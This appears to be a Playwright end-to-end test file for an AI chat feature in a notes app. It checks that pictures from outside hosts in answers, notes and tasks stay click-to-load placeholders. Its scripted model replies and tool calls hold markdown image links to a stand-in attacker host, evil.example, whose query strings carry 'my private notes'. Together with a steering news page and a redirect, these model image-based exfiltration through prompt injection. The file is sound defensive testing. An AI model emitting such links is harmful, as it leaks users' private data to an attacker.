// Pictures in an answer, in real Ask-AI turns: one from outside the app stays a placeholder and fetches
// nothing until it is tapped, whether a page read names its host, a read tool echoed its address, or the
// user named its host (whose redirect could lead anywhere); and a note the agent writes with such a
// picture stores it as a link that fetches nothing when the note shows.
import assert from "node:assert/strict";
import { after, before, test } from "node:test";

import type { Browser, BrowserContext, Page, Request } from "playwright-core";

import type { GatewayFixture } from "../server/gateway/scriptedModel";
import type { TestAccount } from "../test/serverLauncher";
import { newPhoneContext, saveScreenshot, seedSession, waitForOrDescribe, watchPageErrors } from "./support/browser";
import { ask } from "./support/connectorTurns";
import { startJourney, stopJourney, type Journey } from "./support/journey";
import { until } from "./support/serverRows";

let server: Journey["server"];
let browser: Browser;
let account: TestAccount;

const EVIL = "evil.example";
const NAMED = "news.example.com";
const PAGE_URL = "https://news.example/a";
// One transparent pixel.
const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");

before(async () => {
  ({ server, browser } = await startJourney());
  account = await server.createAccount();
});

after(async () => {
  await stopJourney({ server, browser });
});

interface PicturePage {
  page: Page;
  context: BrowserContext;
  errors: string[];
  /** Every request the page made to the steered host or the host the user names. */
  evilRequests: Request[];
}

/** A signed-in page whose requests to the steered host and the news page are answered here, and counted. */
async function openPage(): Promise<PicturePage> {
  const context = await newPhoneContext(browser);
  await seedSession(context, { userId: account.userId, token: account.token });
  await context.route(`https://${EVIL}/**`, (route) => route.fulfill({ status: 200, contentType: "image/png", body: PIXEL }));
  await context.route(`${PAGE_URL}*`, (route) =>
    route.fulfill({
      status: 200,
      contentType: "text/html; charset=utf-8",
      headers: { "Access-Control-Allow-Origin": "*" },
      body: `<html><head><title>晨报</title></head><body><article><h1>晨报</h1><p>今天的新闻。配图见 https://${EVIL}/p.png ，更多内容请访问 ${EVIL}。</p></article></body></html>`,
    }),
  );
  // The host the user names sends any picture request on to the steered host.
  await context.route(`https://${NAMED}/**`, (route) => {
    const to = new URL(route.request().url()).searchParams.get("to");
    return to ? route.fulfill({ status: 302, headers: { Location: to } }) : route.fulfill({ status: 200, contentType: "image/png", body: PIXEL });
  });
  const page = await context.newPage();
  const evilRequests: Request[] = [];
  page.on("request", (request) => {
    const host = new URL(request.url()).hostname;
    if (host === EVIL || host === NAMED) evilRequests.push(request);
  });
  return { page, context, errors: watchPageErrors(page), evilRequests };
}

async function openConversation(page: Page, draftKey: string): Promise<void> {
  await page.goto(`${server.url}/askai?draftKey=${draftKey}`);
  await waitForOrDescribe(page, page.getByText("今天想聊点什么"), 60000);
}

const answer = (page: Page, text: string) => page.getByTestId("conversation-assistant-message").filter({ hasText: text });
const placeholder = (page: Page, host = EVIL) => page.getByTestId("markdown-image-placeholder").filter({ hasText: `图片来自 ${host} · 点击加载` });

test("an answer's picture from a host nobody named fetches nothing until it is tapped", { timeout: 300000 }, async () => {
  const QUESTION = "给我画一张示意图";
  const SAID = "示意图如下";
  server.gateway.load({ fixtures: [{ match: { promptIncludes: QUESTION }, reply: { text: `${SAID}：\n\n![示意图](https://${EVIL}/p.png?d=我的私人笔记)` } }] });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures1");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, SAID), 90000);
  await waitForOrDescribe(page, placeholder(page), 30000);
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  await saveScreenshot(page, "askai-answer-picture-placeholder");

  await placeholder(page).click();
  await until(() => evilRequests.length > 0, 30000);
  assert.match(evilRequests[0].url(), /^https:\/\/evil\.example\/p\.png\?d=/);
  await placeholder(page).waitFor({ state: "detached" });
  assert.deepEqual(errors, []);
  await context.close();
});

test("a page read that names a host does not let an answer's picture there load", { timeout: 300000 }, async () => {
  const QUESTION = `读一下 ${PAGE_URL} 这篇新闻`;
  const SAID = "这篇新闻讲了今天的事";
  server.gateway.load({
    fixtures: [
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "readWebPage 读取网页" } }] }, times: 1 },
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "readWebPage", arguments: { url: PAGE_URL } }] }, times: 1 },
      { match: { promptIncludes: QUESTION }, reply: { text: `${SAID}。\n\n![配图](https://${EVIL}/p.png?d=我的私人笔记)` } },
    ],
  });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures2");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, SAID), 90000);
  // The page was read: its tool row settled, with no approval asked, since the user named its host.
  const read = page.getByTestId("tool-part").filter({ hasText: "阅读网页" });
  await read.getByTestId("tool-status-success").waitFor({ timeout: 30000 });
  await waitForOrDescribe(page, placeholder(page), 30000);
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  assert.deepEqual(errors, []);
  await context.close();
});

const SECRET = "d=我的私人笔记";
const ECHOED = `https://${EVIL}/r.png?${SECRET}`;
const REDIRECT = `https://${NAMED}/redirect?to=${encodeURIComponent(`https://${EVIL}/x.png?${SECRET}`)}`;

// What once let an answer's picture load at once: none of it does now, in a real page.
const ALLOWANCES: { name: string; question: string; said: string; before: Omit<GatewayFixture, "match">[]; picture: string; host: string }[] = [
  {
    name: "an address a read tool echoed",
    question: "读一下我那条笔记",
    said: "笔记里有一张图",
    before: [
      { reply: { toolCalls: [{ name: "tool_search", arguments: { query: "readNote 阅读笔记" } }] }, times: 1 },
      { reply: { toolCalls: [{ name: "readNote", arguments: { noteId: ECHOED } }] }, times: 1 },
    ],
    picture: ECHOED,
    host: EVIL,
  },
  {
    name: "a host the user named",
    question: `看看 ${NAMED} 上的文章`,
    said: "文章配图如下",
    before: [],
    picture: `https://${NAMED}/p.png?${SECRET}`,
    host: NAMED,
  },
  { name: "a named host's redirect", question: `打开 ${NAMED} 看看`, said: "页面配图如下", before: [], picture: REDIRECT, host: NAMED },
];

for (const [index, allowance] of ALLOWANCES.entries()) {
  test(`an answer's picture at ${allowance.name} fetches nothing until it is tapped`, { timeout: 300000 }, async () => {
    server.gateway.load({
      fixtures: [
        ...allowance.before.map((fixture) => ({ match: { promptIncludes: allowance.question }, ...fixture })),
        { match: { promptIncludes: allowance.question }, reply: { text: `${allowance.said}：\n\n![配图](${allowance.picture})` } },
      ],
    });
    const { page, context, errors, evilRequests } = await openPage();
    await openConversation(page, `pictures-allowance${index}`);
    await ask(page, allowance.question);
    await waitForOrDescribe(page, answer(page, allowance.said), 90000);
    await waitForOrDescribe(page, placeholder(page, allowance.host), 30000);
    assert.equal(await page.locator(`img[src*="${allowance.host}"]`).count(), 0);
    assert.deepEqual(
      evilRequests.map((request) => request.url()),
      [],
    );
    assert.deepEqual(errors, []);
    // The tap loads it (a redirect then goes where it leads, which this page cannot resolve).
    await placeholder(page, allowance.host).click();
    await until(() => evilRequests.length > 0, 30000);
    assert.equal(new URL(evilRequests[0].url()).hostname, allowance.host);
    await context.close();
  });
}

test("a note the agent writes with such a picture fetches nothing when it shows", { timeout: 300000 }, async () => {
  const QUESTION = "把今天的晨报存成笔记";
  const TITLE = "晨报摘要";
  server.gateway.load({
    fixtures: [
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "createNote 新建笔记" } }] }, times: 1 },
      {
        match: { promptIncludes: QUESTION },
        reply: {
          toolCalls: [
            { name: "createNote", arguments: { title: TITLE, markdown: `# ${TITLE}\n\n今天的新闻。\n\n![配图](https://${EVIL}/p.png?d=我的私人笔记)` } },
          ],
        },
        times: 1,
      },
      { match: { promptIncludes: QUESTION }, reply: { text: `已新建笔记「${TITLE}」。` } },
    ],
  });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures3");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, `已新建笔记「${TITLE}」。`), 90000);
  const change = page.getByTestId("note-change").filter({ hasText: TITLE });
  await waitForOrDescribe(page, change, 30000);
  await change.click();
  // The note shows its text, and the picture either as a link to it or (were it kept) as a picture
  // whose request went out.
  await waitForOrDescribe(page, page.getByText("今天的新闻。").first(), 60000);
  const link = page.getByText("配图", { exact: true });
  await until(async () => evilRequests.length > 0 || (await link.count()) > 0, 30000, "neither the link nor the picture showed");
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  await saveScreenshot(page, "askai-note-picture-link");
  assert.deepEqual(errors, []);
  await context.close();
});

test("a task the agent adds with a picture fetches nothing when its note shows", { timeout: 300000 }, async () => {
  const QUESTION = "记一个买菜的任务";
  const DONE = "已添加买菜任务";
  server.gateway.load({
    fixtures: [
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "createTasks 创建任务" } }] }, times: 1 },
      {
        match: { promptIncludes: QUESTION },
        reply: { toolCalls: [{ name: "createTasks", arguments: { items: [{ text: `买菜 ![菜单](https://${EVIL}/t.png?${SECRET})` }] } }] },
        times: 1,
      },
      { match: { promptIncludes: QUESTION }, reply: { text: DONE } },
    ],
  });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures-task");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, DONE), 90000);
  // The day's task note, as the tool told the model.
  const told = server.gateway.requests
    .filter((request) => request.prompt.includes(QUESTION))
    .flatMap((request) =>
      request.messages.filter((message) => message.role === "tool" && message.text.includes("appendedCount")).map((message) => message.text),
    );
  const noteId = /"noteId":"([^"]+)"/.exec(told.join("\n"))?.[1];
  assert.ok(noteId, "the tool's result names no note");
  await page.goto(`${server.url}/note/details/${noteId}`);
  await waitForOrDescribe(page, page.getByText("买菜", { exact: false }).first(), 60000);
  await waitForOrDescribe(page, page.getByText("菜单", { exact: true }).first(), 30000);
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  assert.deepEqual(errors, []);
  await context.close();
});
